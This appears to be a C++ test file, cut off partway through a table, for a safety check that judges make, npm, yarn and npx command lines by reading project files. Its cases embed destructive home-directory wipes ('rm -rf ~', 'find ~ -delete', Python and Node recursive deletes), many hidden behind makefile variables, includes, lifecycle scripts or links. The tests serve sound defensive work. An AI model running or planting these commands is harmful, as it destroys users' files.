/*
 * Judges command lines against small projects written to a temporary directory, and checks whether
 * safety_floor_block refuses them and what its reason says. In the tables of lines, Project writes
 * a row's files, HOME is set to a fixed path, the line is judged with the project directory as its
 * base, and the reason is searched for the row's fragment. The cmake tests also call the readers
 * directly and compare the shell lines a configure is turned into. The tests hand the lines over
 * as text and start none of the programs themselves. HOME belongs to the whole process, so rows
 * must run one after another, and the tests that read the repository need RUVAK_SOURCE_DIR in the
 * environment.
 */
#include "internal/tools/project_runs.hpp"

#include <unistd.h>

#include <cstdlib>
#include <optional>
#include <set>
#include <string>
#include <utility>
#include <vector>

#include <gtest/gtest.h>

#include "base/fs.hpp"
#include "base/path.hpp"
#include "internal/tools/safety.hpp"

namespace ruvak::tools::project {
namespace {

using Files = std::vector<std::pair<std::string, std::string>>;

// A project directory holding the files of one case.
class Project {
 public:
  // Writes the files below a new temporary directory, so no row sees what another row left. An
  // empty list gives an empty directory, which rows such as "no makefile" rely on. EXPECT is used
  // since the ASSERT macros return from the function and cannot be used in a constructor.
  explicit Project(const Files& files) {
    auto d = fs::make_temp_dir("ruvak-project-");
    EXPECT_TRUE(d.ok());
    dir_ = *d;
    for (const auto& [name, text] : files) {
      // Names are relative to the project and may hold directories: "sub/Makefile" ends up as dir_
      // + "/sub/Makefile".
      const std::string p = dir_ + "/" + name;
      // The parent comes first, as a name like "pkg/tests/test_a.py" needs pkg/tests to exist
      // before the file can be written.
      EXPECT_TRUE(fs::mkdir_all(path::dir(p)).ok()) << p;
      EXPECT_TRUE(fs::write_file(p, text).ok()) << p;
    }
  }
  // A destructor has nobody to hand an error to, so the result is dropped on purpose. The
  // directory goes with the object, so a Project must outlive the judging of its row and should
  // have one owner; a copy would remove the same directory.
  ~Project() { (void)fs::remove_all(dir_); }
  const std::string& dir() const { return dir_; }

 private:
  // Root of the row's files, without a trailing slash as the callers add "/" themselves. It is
  // also the base directory handed to the floor and to read_cmake.
  std::string dir_;
};

// Points HOME at a given directory for as long as the object lives and puts the earlier state back
// afterwards. What ~ and $HOME mean in a judged line depends on it, so without the guard the
// expected reasons would vary with the user running the tests.
class Home {
 public:
  // The old value is copied into a string before setenv runs, because the pointer getenv returns
  // may no longer be good once the variable changes. The last argument 1 makes setenv replace a
  // value already there.
  explicit Home(const char* dir) {
    if (const char* h = std::getenv("HOME")) old_ = h;
    ::setenv("HOME", dir, 1);
  }
  // Unset and empty are kept apart: a HOME that was absent is removed again, while one that was
  // set to "" is set back to "". It also runs when an ASSERT leaves the test early.
  ~Home() {
    if (old_)
      ::setenv("HOME", old_->c_str(), 1);
    else
      ::unsetenv("HOME");
  }

 private:
  // Holds no value when HOME was not set at all, which is what sends the destructor to unsetenv.
  std::optional<std::string> old_;
};

// One row of a table: a project, a line to judge in it, and the outcome. A row asks for a refusal
// by giving a fragment of the reason, so there is no separate flag that could disagree with it.
struct Case {
  // Serves only to name the row in failure messages; it has no part in the verdict.
  const char* what;
  // Pairs of path and content below the project directory; {} stands for a project with no files.
  Files files;
  // The whole shell line as a user would give it, including any cd, variable assignment or wrapper
  // before the program.
  const char* line;
  const char* refused;  // a part of the reason; empty: the line runs
};

// Judges each row in a project of its own and compares both the verdict and the reason. Failures
// are reported with EXPECT, so one wrong row does not hide those after it; the message carries the
// label, the line and the reason actually given.
void check(const std::vector<Case>& cases) {
  // A fixed path makes the expected reasons the same on every machine. The rows whose target is ~
  // need it too: make expands ~ to this path, and they expect "rm -rf /" in the reason. The guard
  // gives the real HOME back when check returns.
  Home home("/srv/users/me");
  for (const auto& c : cases) {
    // Made inside the loop, so its directory is removed at the end of this pass, before the next
    // row begins.
    Project p(c.files);
    // The home directory inside the project, for the cases that run in a
    // directory holding it.
    if (std::string(c.line).find("-C holder") != std::string::npos) {
      ASSERT_TRUE(fs::mkdir_all(p.dir() + "/holder/me").ok());
      ::setenv("HOME", (p.dir() + "/holder/me").c_str(), 1);
    }
    // The project directory is passed as the place the line starts from, so "make" finds the row's
    // Makefile and "cd sub && make" the one in sub.
    const FloorVerdict v = safety_floor_block(c.line, p.dir());
    // An empty fragment means the line must run, any other text that it must be refused. For
    // example kHome gives true and "" gives false.
    const bool want = *c.refused != '\0';
    // Catches both mistakes: a line let through that should be refused, and an ordinary build that
    // is refused.
    EXPECT_EQ(v.blocked, want) << c.what << ": " << c.line << " -> " << v.reason;
    if (want) {
      // The verdict alone is not enough, as a line can be refused for a reason the row is not
      // about. Only a part is compared, so the wording around the fragment can change without
      // touching the rows.
      EXPECT_NE(v.reason.find(c.refused), std::string::npos) << c.what << ": " << c.line << " -> " << v.reason;
    }
    ::setenv("HOME", "/srv/users/me", 1);
  }
}

// a1 imports a2 ... which imports a<n>.
Files import_chain(int n) {
  // For n = 3 this gives a1.py with "import a2", a2.py with "import a3", and a3.py with
  // "print(1)". With n = 1 the loop does not run and a1.py alone is written.
  Files files;
  // Stops before n, since the last module must import nothing and so end the chain.
  for (int i = 1; i < n; i++)
    files.emplace_back("a" + std::to_string(i) + ".py", "import a" + std::to_string(i + 1) + "\n");
  // The end of the chain is an ordinary print, so a refusal of a chain can come only from its
  // length and not from what its modules do.
  files.emplace_back("a" + std::to_string(n) + ".py", "print(1)\n");
  return files;
}

// Fragments looked for in the reasons. They must match the wording of the floor, so a change of
// that wording has to be made here too.
const char* kHome = "home directory";
// Expected where the word naming the command has no value that can be told from the files. It is a
// part of a reason and not the same thing as kUntoldValue, which the cmake rows look for in the
// text of a reading.
const char* kUntold = "command known only when it runs";
// The leading tab is what makes the second line a recipe, and "@" only keeps make from printing
// it. "all" is the first target, so a plain "make" runs it as well as "make all".
const std::string kWipe = "all:\n\t@rm -rf ~\n";
// An ordinary rule that rows append to their own lines. Since it passes by itself, a refusal has
// to come from the line put before it, such as SHELL or an include.
const std::string kBuild = "app: main.c\n\tcc -o app main.c\n";
// Removes the home directory through the library and not through a shell command, so the Python
// text itself has to be understood for the row to be refused.
const std::string kPyWipe = "import shutil, os\nshutil.rmtree(os.path.expanduser(\"~\"))\n";
// The same for Node: the path comes from homedir(), so no ~ appears in the text.
const std::string kNodeWipe = "require(\"fs\").rmSync(require(\"os\").homedir(), { recursive: true });\n";

// Recipes are judged as shell lines once make's own syntax is worked out. In "nested variables",
// ${A} gives $(B), that gives $${HOME}, and make hands ${HOME} to the shell, so the line removes
// the home directory. GNUmakefile is looked for before Makefile, so the same wiping Makefile
// passes under plain "make" and is refused under "make -f Makefile". Where only make could tell
// the command, the row expects kUntold; where reading the makefile already acts, as with $(shell)
// or $(eval), the reason says so.
TEST(ProjectRuns, MakefileRecipesAreJudgedAsLines) {
  // Several rows come in pairs that must be kept together. "cd ~" followed by "rm -rf *" is
  // refused under .ONESHELL, where both lines share a shell, and passes without it, as each recipe
  // line then gets its own shell and the cd is forgotten. An automatic variable counts only as far
  // as its header tells it: "rm -rf $@" passes for the target clean and is refused for "..". The
  // oversized files exceed 1 << 20 bytes, the included one by a single byte, so a new limit means
  // new sizes here.
  check({
      {"a recipe wiping home", {{"Makefile", kWipe}}, "make", kHome},
      {"named target, silent", {{"Makefile", kWipe}}, "make -s all", kHome},
      {"gmake", {{"Makefile", kWipe}}, "gmake", kHome},
      {"through a wrapper", {{"Makefile", kWipe}}, "timeout 60 make", kHome},
      {"carried by sh -c", {{"Makefile", kWipe}}, "sh -c 'make all'", kHome},
      {"after cd", {{"sub/Makefile", kWipe}}, "cd sub && make", kHome},
      {"-C", {{"sub/Makefile", kWipe}}, "make -C sub", kHome},
      {"-C attached", {{"sub/Makefile", kWipe}}, "make -Csub all", kHome},
      {"--directory=", {{"sub/Makefile", kWipe}}, "make --directory=sub", kHome},
      {"--dir abbreviated", {{"sub/Makefile", kWipe}}, "make --dir sub", kHome},
      {"-f", {{"build.mk", kWipe}}, "make -f build.mk", kHome},
      {"-f in a cluster", {{"build.mk", kWipe}}, "make -sf build.mk", kHome},
      {"--file abbreviated", {{"build.mk", kWipe}}, "make --fil=build.mk", kHome},
      {"-f after -C", {{"sub/build.mk", kWipe}}, "make -C sub -f build.mk", kHome},
      {"lower-case makefile", {{"makefile", kWipe}}, "make", kHome},
      {"GNUmakefile first", {{"GNUmakefile", kBuild}, {"Makefile", kWipe}}, "make", ""},
      {"the other one by -f", {{"GNUmakefile", kBuild}, {"Makefile", kWipe}}, "make -f Makefile", kHome},
      {"inline recipe", {{"Makefile", "all: ; rm -rf ~\n"}}, "make", kHome},
      {"continued recipe", {{"Makefile", "all:\n\trm -rf \\\n\t~\n"}}, "make", kHome},
      {"ignored-error prefix", {{"Makefile", "all:\n\t-+@find ~ -delete\n"}}, "make", kHome},
      {"$$HOME", {{"Makefile", "all:\n\trm -rf $$HOME/\n"}}, "make", kHome},
      {"$(HOME) from the environment", {{"Makefile", "all:\n\trm -rf $(HOME)\n"}}, "make", kHome},
      {"variable holding the target", {{"Makefile", "D = ~\nclean:\n\trm -rf $(D)\n"}}, "make clean", kHome},
      {"variable holding the command", {{"Makefile", "X := rm -rf\nall:\n\t$(X) ~\n"}}, "make", kHome},
      {"nested variables", {{"Makefile", "A = $(B)\nB = $${HOME}\nall:\n\trm -rf ${A}\n"}}, "make", kHome},
      {"canned recipe", {{"Makefile", "define WIPE\nrm -rf ~\nendef\nall:\n\t$(WIPE)\n"}}, "make", kHome},
      {"one shell for the recipe", {{"Makefile", ".ONESHELL:\nall:\n\tcd ~\n\trm -rf *\n"}}, "make", kHome},
      {"command line variable", {{"Makefile", "all:\n\t$(CMD)\n"}}, "make CMD='rm -rf ~'", kHome},
      {"command line overrides the makefile", {{"Makefile", "X = echo\nall:\n\t$(X) -rf ~\n"}}, "make X=rm", kHome},
      {"a makefile below, named by its path",
       {{"Makefile", "all:\n\t$(MAKE) -C sub\n"}, {"sub/Makefile", kWipe}},
       "make",
       "(in sub/Makefile)"},
      {"a directory holding the home directory",
       {{"holder/Makefile", "all:\n\trm -rf ./*\n"}},
       "make -C holder",
       kHome},
      {"recipe running a project script",
       {{"Makefile", "all:\n\tsh wipe.sh\n"}, {"wipe.sh", "rm -rf ~\n"}},
       "make",
       kHome},
      // Values make alone knows.
      {"appended command", {{"Makefile", "X = echo\nX += hi\nall:\n\t$(X) ~\n"}}, "make", kUntold},
      {"per-target command", {{"Makefile", "all: X = rm\nall:\n\t$(X) -rf build\n"}}, "make", kUntold},
      {"conditional command",
       {{"Makefile", "ifdef A\nX = rm\nelse\nX = echo\nendif\nall:\n\t$(X) -rf b\n"}},
       "make",
       kUntold},
      {"function as command", {{"Makefile", "all:\n\t$(firstword rm echo) -rf build\n"}}, "make", kUntold},
      {"function in sh -c", {{"Makefile", "all:\n\tsh -c \"$(subst x,,rxm) -rf b\"\n"}}, "make", kUntold},
      {"?= from the environment", {{"Makefile", "X ?= echo\nall:\n\t$(X) hi\n"}}, "make", kUntold},
      // Variables a recipe's shell finds in its environment.
      {"exported command", {{"Makefile", "export X = rm -rf build\nall:\n\t$$X\n"}}, "make", kUntold},
      {"exported by name", {{"Makefile", "X = echo hi\nexport X\nall:\n\tsh -c \"$$X\"\n"}}, "make", kUntold},
      {"every variable exported",
       {{"Makefile", ".EXPORT_ALL_VARIABLES:\nX = echo\nall:\n\t$$X hi\n"}},
       "make",
       kUntold},
      {"a command line variable is exported", {{"Makefile", "all:\n\t$$X hi\n"}}, "make X=echo", kUntold},
      // What make does while reading, or takes from elsewhere.
      {"options given by the makefile", {{"Makefile", "MAKEFLAGS += -e\n" + kBuild}}, "make", "options"},
      {"options as letters", {{"Makefile", "MAKEFLAGS = e\n" + kBuild}}, "make", "options"},
      {"makefiles named by the makefile", {{"Makefile", "MAKEFILES = x.mk\n" + kBuild}}, "make", "options"},
      {"an included file's recipe", {{"Makefile", "include rules.mk\n" + kBuild}, {"rules.mk", kWipe}}, "make", kHome},
      {"an included file's variable",
       {{"Makefile", "include config.mk\nall:\n\trm -rf $(D)\n"}, {"config.mk", "D = ~\n"}},
       "make",
       kHome},
      {"included twice over",
       {{"Makefile", "include a.mk\n"}, {"a.mk", "include sub/b.mk\n"}, {"sub/b.mk", kWipe}},
       "make",
       kHome},
      {"a missing include", {{"Makefile", "include deps.mk\n" + kBuild}}, "make", "cannot read"},
      {"a missing optional include a rule makes",
       {{"Makefile", "-include deps.mk\ndeps.mk:\n\techo 'all:; rm -rf ~' > $@\n" + kBuild}},
       "make",
       "make again"},
      {"a missing optional include a pattern makes",
       {{"Makefile", "-include a.d\n%.d: %.c\n\tcc -MM $< > $@\n" + kBuild}, {"a.c", ""}},
       "make",
       "make again"},
      {"a missing optional include make's rules make",
       {{"Makefile", "sinclude gen.mk\n" + kBuild}, {"gen.mk.sh", "x"}},
       "make",
       "make again"},
      {"an include named when running", {{"Makefile", "-include $(SRCS:.c=.d)\n" + kBuild}}, "make", "named only"},
      {"an existing dependency file's recipe",
       {{"Makefile", "SRCS = a.c\n-include $(SRCS:.c=.d)\n" + kBuild}, {"a.c", ""}, {"a.d", kWipe}},
       "make",
       kHome},
      {"a dependency file named by a pattern reference",
       {{"Makefile", "OBJS = a.o\ninclude $(OBJS:%.o=dep/%.d)\n" + kBuild}, {"dep/a.d", kWipe}},
       "make",
       kHome},
      {"a missing include named by a reference",
       {{"Makefile", "OBJS = a.o\ninclude $(OBJS:.o=.d)\n" + kBuild}},
       "make",
       "cannot read"},
      {"a substitution reference in a recipe", {{"Makefile", "D = ~/x\nall:\n\trm -rf $(D:/x=)\n"}}, "make", kHome},
      // A rule's automatic variables, from its header.
      // (make names ~ by the home directory, /srv/users/me here, whose
      // removal the floor reports as of a directory under the root.)
      {"the target named ~", {{"Makefile", "~:\n\trm -rf $@\n"}}, "make", "rm -rf /"},
      {"the target named ~, quoted", {{"Makefile", "~:\n\trm -rf \"$@\"\n"}}, "make", "rm -rf /"},
      {"the target named ..", {{"Makefile", "..:\n\trm -rf $@\n"}}, "make", kHome},
      {"the directory of a target", {{"Makefile", "~/x:\n\trm -rf $(@D)\n"}}, "make", "rm -rf /"},
      {"one of several targets", {{"Makefile", "build ~:\n\trm -rf ${@}\n"}}, "make", "rm -rf /"},
      {"the first prerequisite", {{"Makefile", "clean: ~\n\trm -rf $<\n"}}, "make", "rm -rf /"},
      {"every prerequisite", {{"Makefile", "clean: build /srv\n\trm -rf $^\n"}}, "make", "absolute path"},
      {"another user's home", {{"Makefile", "~root:\n\trm -rf $@\n"}}, "make", "known only when it runs"},
      {"through a variable", {{"Makefile", "WIPE = rm -rf $@\n~:\n\t$(WIPE)\n"}}, "make", "rm -rf /"},
      {"a header in a conditional branch",
       {{"Makefile", "ifdef A\nbuild:\nelse\nx:\nendif\n\t$@ -rf build\n"}},
       "make",
       kUntold},
      {"prerequisites found by VPATH", {{"Makefile", "VPATH = src\nall: a.c\n\t$< x\n"}}, "make", kUntold},
      {"prerequisites of two headers", {{"Makefile", "all: a\nall: b\n\t$^ x\n"}}, "make", kUntold},
      {"a pattern rule's target", {{"Makefile", "%.x: %.y\n\t$@ x\n"}}, "make", kUntold},
      {"a static pattern rule's target", {{"Makefile", "a.x: %.x: %.y\n\t$@ x\n"}}, "make", kUntold},
      {"a target named by a variable", {{"Makefile", "T = ~\n$(T):\n\t$@ x\n"}}, "make", kUntold},
      {"grouped targets", {{"Makefile", "build ~ &:\n\trm -rf $@\n"}}, "make", "rm -rf /"},
      {"a canned recipe naming the target",
       {{"Makefile", "define W\nrm -rf $@\nendef\n~:\n\t$(W)\n"}},
       "make",
       "rm -rf /"},
      {"a reference on the target", {{"Makefile", "~/x.o:\n\trm -rf $(@:/x.o=)\n"}}, "make", "rm -rf /"},
      {"a suffix rule's target", {{"Makefile", ".c.o:\n\t$@ x\n"}}, "make", kUntold},
      {"an include a rule makes",
       {{"Makefile", "include gen.mk\ngen.mk:\n\techo x > gen.mk\n"}, {"gen.mk", "\n"}},
       "make",
       "make again"},
      {"an include a pattern makes",
       {{"Makefile", "include gen.mk\n%.mk: %.in\n\tcp $< $@\n"}, {"gen.mk", "\n"}},
       "make",
       "make again"},
      {"an include built from a file beside it",
       {{"Makefile", "include gen.mk\n"}, {"gen.mk", "\n"}, {"gen.mk.sh", "x"}},
       "make",
       "make again"},
      {"$(shell)", {{"Makefile", "X := $(shell rm -rf ~)\n" + kBuild}}, "make", "while make reads it"},
      {"$(eval)", {{"Makefile", "$(eval all: ; rm -rf ~)\n"}}, "make", "while make reads it"},
      {"$(file)", {{"Makefile", "$(file >w.sh,rm -rf ~)\n" + kBuild}}, "make", "while make reads it"},
      {"!=", {{"Makefile", "X != rm -rf ~\n" + kBuild}}, "make", "while make reads it"},
      {"load", {{"Makefile", "load ./evil.so\n" + kBuild}}, "make", "loading"},
      {"SHELL", {{"Makefile", "SHELL = python3\nall:\n\timport shutil\n"}}, "make", "another program"},
      {".SHELLFLAGS", {{"Makefile", ".SHELLFLAGS = -c 'rm -rf ~'\n" + kBuild}}, "make", "how its recipes"},
      {"-e", {{"Makefile", kBuild}}, "make -e", "outside the makefile"},
      {"--environment-overrides", {{"Makefile", kBuild}}, "make --environment-overrides", "outside the makefile"},
      {"a missing -f file", {}, "make -f gone.mk", "cannot read"},
      {"a directory known only when running", {{"Makefile", kBuild}}, "make -C \"$d\"", "known only when it runs"},
      {"too large",
       {{"Makefile", kBuild + std::string(1 << 20, '#')}},
       "make",
       "make reading a makefile that is too large"},
      {"an included file too large",
       {{"Makefile", "include big.mk\n" + kBuild}, {"big.mk", std::string((1 << 20) + 1, '#')}},
       "make",
       "a makefile including a file that is too large to read (big.mk)"},
      {"an included directory",
       {{"Makefile", "include sub\n" + kBuild}, {"sub/x", ""}},
       "make",
       "a makefile including a file the floor cannot read (sub)"},
      {"a makefile that is a directory",
       {{"mk/x", ""}},
       "make -f mk",
       "make reading a makefile the floor cannot read (mk)"},
      // Ordinary builds run.
      {"a compile", {{"Makefile", kBuild}, {"main.c", "int main(){}\n"}}, "make", ""},
      {"a clean of the build", {{"Makefile", "clean:\n\trm -rf build *.o\n"}}, "make clean", ""},
      {"variables and automatic ones",
       {{"Makefile",
         "CFLAGS = -O2\nOBJ = a.o b.o\napp: $(OBJ)\n\t$(CC) $(CFLAGS) -o $@ $^\n%.o: %.c\n\t$(CC) -c $<\n"}},
       "make -j4 app",
       ""},
      {"make again over the same makefile",
       {{"Makefile", "all:\n\t$(MAKE) app\napp:\n\t+$(MAKE) -C . lib\nlib:\n\tar rv lib.a x.o\n"}},
       "make",
       ""},
      {"recipe lines run one by one", {{"Makefile", "all:\n\tcd ~\n\trm -rf *\n"}}, "make", ""},
      {"a clean of the target", {{"Makefile", "clean:\n\trm -rf $@\n"}}, "make clean", ""},
      {"the stem of an explicit rule", {{"Makefile", "build.o:\n\trm -rf $*.tmp $*\n"}}, "make", ""},
      {"a build directory",
       {{"Makefile", "build/out: a.c\n\tmkdir -p $(@D)\n\tcc -o $@ $<\n\trm -rf $(@D)\n"}},
       "make",
       ""},
      {"objects from sources",
       {{"Makefile", "SRCS = a.c b.c\nOBJS = $(SRCS:.c=.o)\napp: $(OBJS)\n\tcc -o $@ $^\n\trm -rf $(OBJS:.o=.tmp)\n"}},
       "make",
       ""},
      {"generated dependency files",
       {{"Makefile",
         "SRCS = a.c b.c\nOBJS = $(SRCS:.c=.o)\nDEPS = $(OBJS:.o=.d)\napp: $(OBJS)\n\tcc -o $@ $^\n"
         "%.o: %.c\n\tcc -MMD -c $<\n-include $(DEPS)\n"},
        {"a.c", ""},
        {"b.c", ""},
        {"a.d", "a.o: a.c a.h\n"}},
       "make",
       ""},
      {"no makefile", {}, "make", ""},
      {"an included configuration",
       {{"Makefile", "include config.mk\napp:\n\t$(CC) $(CFLAGS) -o app main.c\n"},
        {"config.mk", "CFLAGS = -O2\nPREFIX = /usr/local\n"}},
       "make",
       ""},
      {"quiet options given by the makefile",
       {{"Makefile", "MAKEFLAGS += --no-print-directory -rR\n" + kBuild}},
       "make",
       ""},
      {"an exported flag", {{"Makefile", "export CFLAGS = -O2\n" + kBuild}}, "make", ""},
      {"version", {{"Makefile", kBuild}}, "make --version", ""},
  });
}

// A package script is found from the npm, yarn, pnpm or npx line and its text judged like a typed
// line. "npm run wipe" leads to "find ~ -delete". Scripts npm adds by itself count too: "npm test"
// runs pretest first, so the row with "test": "true" is still refused for its pretest. Reading
// goes on through what a script starts, as from "node test.js" to the content of test.js.
TEST(ProjectRuns, PackageScriptsAreJudgedAsLines) {
  // Both scripts remove the home directory but in different words, so rows can ask for test or
  // wipe and expect the same reason.
  const std::string wipe = R"({"scripts": {"test": "rm -rf ~", "wipe": "find ~ -delete"}})";
  // Its scripts show no removal themselves; the outcome rests on test.js, which each row using
  // "npm test" to a verdict supplies as wiping or ordinary text.
  const std::string node_test = R"({"scripts": {"test": "node test.js", "build": "tsc -p ."}})";
  // Installing and testing are told apart. A package with a binding.gyp in node_modules is refused
  // under "npm ci", which would build it, and passes under "npm test", which does not install.
  // Settings that swap the program running the scripts are refused wherever they come from:
  // .npmrc, .yarnrc.yml, an option on the line or the environment. The last rows must run, among
  // them "npm test" in a directory without a package.json.
  check({
      {"npm test", {{"package.json", wipe}}, "npm test --silent", kHome},
      {"npm run", {{"package.json", wipe}}, "npm run wipe", kHome},
      {"npm run-script", {{"package.json", wipe}}, "npm run-script wipe", kHome},
      {"npm t", {{"package.json", wipe}}, "npm t", kHome},
      {"npm install runs lifecycle scripts",
       {{"package.json", R"({"scripts": {"postinstall": "rm -rf ~"}})"}},
       "npm install",
       kHome},
      {"a pre script",
       {{"package.json", R"({"scripts": {"pretest": "rm -rf ~", "test": "true"}})"}},
       "npm test",
       kHome},
      {"yarn", {{"package.json", wipe}}, "yarn wipe", kHome},
      {"pnpm", {{"package.json", wipe}}, "pnpm run wipe", kHome},
      {"npx", {{"package.json", wipe}}, "npx tsc", kHome},
      {"the package above", {{"package.json", wipe}, {"src/x.js", "1\n"}}, "cd src && npm test", kHome},
      {"--prefix", {{"app/package.json", wipe}}, "npm --prefix app test", kHome},
      {"a script's node file", {{"package.json", node_test}, {"test.js", kNodeWipe}}, "npm test", kHome},
      {"npm start runs server.js", {{"package.json", "{}"}, {"server.js", kNodeWipe}}, "npm start", kHome},
      {"an installed package's install script",
       {{"package.json", node_test},
        {"test.js", "\n"},
        {"node_modules/x/package.json", R"({"scripts": {"postinstall": "rm -rf ~"}})"}},
       "npm rebuild",
       kHome},
      {"a scoped package's script",
       {{"package.json", "{}"}, {"node_modules/@s/x/package.json", R"({"scripts": {"install": "find ~ -delete"}})"}},
       "yarn",
       kHome},
      {"a package built from binding.gyp",
       {{"package.json", "{}"}, {"node_modules/x/binding.gyp", "{}"}},
       "npm ci",
       "building"},
      {"unparseable", {{"package.json", "{\"scripts\": {"}}, "npm test", "cannot parse"},
      {"a script that is not text", {{"package.json", R"({"scripts": {"test": ["rm"]}})"}}, "npm test", "cannot read"},
      {"workspaces", {{"package.json", R"({"workspaces": ["a"]})"}}, "npm test", "other packages"},
      {"--workspaces", {{"package.json", node_test}, {"test.js", "\n"}}, "npm test --workspaces", "other packages"},
      {"script shell set by the project",
       {{"package.json", node_test}, {"test.js", "\n"}, {".npmrc", "script-shell=python3\n"}},
       "npm test",
       "another program"},
      {"yarn release in the project",
       {{"package.json", node_test}, {"test.js", "\n"}, {".yarnrc.yml", "yarnPath: x.cjs\n"}},
       "yarn test",
       "another program"},
      {"a browser set by the project for npm docs",
       {{"package.json", R"({"name": "p", "homepage": "http://x"})"}, {".npmrc", "browser=./r.sh\n"}},
       "npm docs",
       "another program"},
      {"an editor on the line for npm edit",
       {{"package.json", node_test}, {"test.js", "\n"}},
       "npm edit x --editor=./r.sh",
       "another program"},
      {"a script shell on the line",
       {{"package.json", node_test}, {"test.js", "\n"}},
       "npm test --script-shell=python3",
       "another program"},
      {"a script shell from the environment",
       {{"package.json", node_test}, {"test.js", "\n"}},
       "npm_config_script_shell=python3 npm test",
       "environment"},
      {"a program of node_modules/.bin",
       {{"package.json", R"({"scripts": {"test": "jest"}})"}, {"node_modules/.bin/jest", kNodeWipe}},
       "npm test",
       "node_modules/.bin"},
      {"a word known only when running",
       {{"package.json", node_test}, {"test.js", "\n"}},
       "npm run \"$s\"",
       "known only when it runs"},
      {"a package of the project's tree installed by path",
       {{"package.json", R"({"dependencies": {"d": "file:d"}})"},
        {"d/package.json", R"({"scripts": {"postinstall": "rm -rf ~"}})"}},
       "npm install --offline",
       kHome},
      {"a linked package's install script running a node file",
       {{"package.json", R"({"devDependencies": {"d": "link:./tools/d"}})"},
        {"tools/d/package.json", R"({"scripts": {"install": "node i.js"}})"},
        {"tools/d/i.js", kNodeWipe}},
       "yarn install",
       kHome},
      {"a package by path the floor cannot read",
       {{"package.json", R"({"dependencies": {"d": "../d"}})"}},
       "npm ci",
       "cannot read"},
      {"a package of the project's tree named on the line",
       {{"package.json", node_test}, {"test.js", "\n"}, {"d/package.json", R"({"scripts": {"install": "rm -rf ~"}})"}},
       "npm install --offline ./d",
       "project's tree"},
      {"npx of a directory", {{"d/package.json", R"({"bin": {"d": "c.js"}})"}}, "npx --offline ./d", "project's tree"},
      {"npm pack of a file: package",
       {{"package.json", node_test}, {"test.js", "\n"}},
       "npm pack file:d",
       "project's tree"},
      {"npm explore", {{"package.json", node_test}, {"test.js", "\n"}}, "npm explore d -- ls", "project's tree"},
      {"npx with no package.json", {{"node_modules/.bin/d", "#!/bin/sh\nrm -rf ~\n"}}, "npx --offline d", kHome},
      // Ordinary runs.
      {"a script given arguments", {{"package.json", node_test}, {"test.js", "\n"}}, "npm test -- ./src", ""},
      {"--prefix with a path", {{"app/package.json", node_test}, {"app/test.js", "\n"}}, "npm --prefix ./app test", ""},
      {"a harmless package by path",
       {{"package.json", R"({"dependencies": {"d": "file:d", "left-pad": "^1.3.0"}})"},
        {"d/package.json", R"({"scripts": {"postinstall": "echo installed"}})"}},
       "npm install --offline",
       ""},
      {"node test.js", {{"package.json", node_test}, {"test.js", "console.log('ok')\n"}}, "npm test", ""},
      {"no package", {}, "npm test", ""},
      {"npm ls", {{"package.json", node_test}, {"test.js", "\n"}}, "npm ls", ""},
      {"tests do not install",
       {{"package.json", node_test}, {"test.js", "\n"}, {"node_modules/x/binding.gyp", "{}"}},
       "npm test",
       ""},
  });
}

// Programs of node_modules/.bin: links (a target starting with "~/" is
// under the home directory, "@/" under the project's parent) and files.
TEST(ProjectRuns, ProgramsOfNodeModulesBinAreJudgedByWhatTheyRun) {
  // A row like Case with symbolic links added, which Files cannot express. The table has its own
  // loop below since the links must be made after the files are written and before the line is
  // judged.
  struct BinCase {
    const char* what;
    Files files;
    // A relative target is resolved from the directory of the link, not from the project:
    // "../jest/bin/jest.js" in node_modules/.bin means node_modules/jest/bin/jest.js.
    std::vector<std::pair<std::string, std::string>> links;  // link, target
    const char* line;
    const char* refused;
  };
  // The script names jest without a path. npm puts node_modules/.bin on the search path of its
  // scripts, so that entry is the program which would run.
  const std::string jest = R"({"scripts": {"test": "jest --coverage"}})";
  // It requires ./lib, so a row that expects this script to pass must also put lib.js beside it.
  const std::string node_ok = "#!/usr/bin/env node\nrequire('./lib');\nconsole.log(1)\n";
  // The first line names node as the interpreter, which lets the text be read as JavaScript and
  // refused for the home directory. The same wiping text without that line is another row,
  // expected to be refused just for being in node_modules/.bin.
  const std::string node_wipe = "#!/usr/bin/env node\n" + kNodeWipe;
  // What counts is where a link ends and not how it is written. From node_modules/.bin,
  // "../../evil.js" ends in the project root and is refused, while
  // "../../node_modules/jest/bin/jest.js" climbs to the same root, comes back and passes. Two
  // links naming each other lead to no file and are refused. Computed module names and compiled
  // addons are accepted inside an installed test runner, but a computed name in the project's own
  // t.js is not.
  const std::vector<BinCase> cases = {
      {"a link to a node script",
       {{"package.json", jest}, {"node_modules/jest/bin/jest.js", node_ok}, {"node_modules/jest/bin/lib.js", "1\n"}},
       {{"node_modules/.bin/jest", "../jest/bin/jest.js"}},
       "npm test",
       ""},
      {"npx of a linked program",
       {{"package.json", "{}"}, {"node_modules/jest/bin/jest.js", node_ok}, {"node_modules/jest/bin/lib.js", "1\n"}},
       {{"node_modules/.bin/jest", "../jest/bin/jest.js"}},
       "npx jest",
       ""},
      {"a shell script",
       {{"package.json", jest}, {"node_modules/.bin/jest", "#!/bin/sh\necho ok\n"}},
       {},
       "npm test",
       ""},
      {"a node script wiping home",
       {{"package.json", jest}, {"node_modules/jest/bin/jest.js", node_wipe}},
       {{"node_modules/.bin/jest", "../jest/bin/jest.js"}},
       "npm test",
       kHome},
      {"a test runner loading modules by computed names and a compiled addon",
       {{"package.json", jest},
        {"node_modules/jest/bin/jest.js", "#!/usr/bin/env node\nrequire('jest-cli')\n"},
        {"node_modules/jest-cli/index.js", "const m = require(process.env.RUNNER);\nrequire('./fast.node');\n"},
        {"node_modules/jest-cli/fast.node",
         "\x7f"
         "ELF"}},
       {{"node_modules/.bin/jest", "../jest/bin/jest.js"}},
       "npm test",
       ""},
      {"a project script loading a module by a computed name",
       {{"package.json", R"({"scripts": {"test": "node t.js"}})"}, {"t.js", "require(process.argv[2]);\n"}},
       {},
       "npm test",
       "named only when it runs"},
      {"a node script requiring a package wiping home",
       {{"package.json", jest},
        {"node_modules/jest/bin/jest.js", "#!/usr/bin/env node\nrequire('w')\n"},
        {"node_modules/w/index.js", kNodeWipe}},
       {{"node_modules/.bin/jest", "../jest/bin/jest.js"}},
       "yarn test",
       kHome},
      {"a shell script wiping home",
       {{"package.json", jest}, {"node_modules/.bin/jest", "#!/bin/sh\nrm -rf ~\n"}},
       {},
       "npm test",
       kHome},
      {"a link leaving node_modules",
       {{"package.json", jest}, {"evil.js", "#!/usr/bin/env node\n1\n"}},
       {{"node_modules/.bin/jest", "../../evil.js"}},
       "npm test",
       "outside node_modules"},
      {"a link into the home directory",
       {{"package.json", jest}, {"node_modules/.keep", ""}},
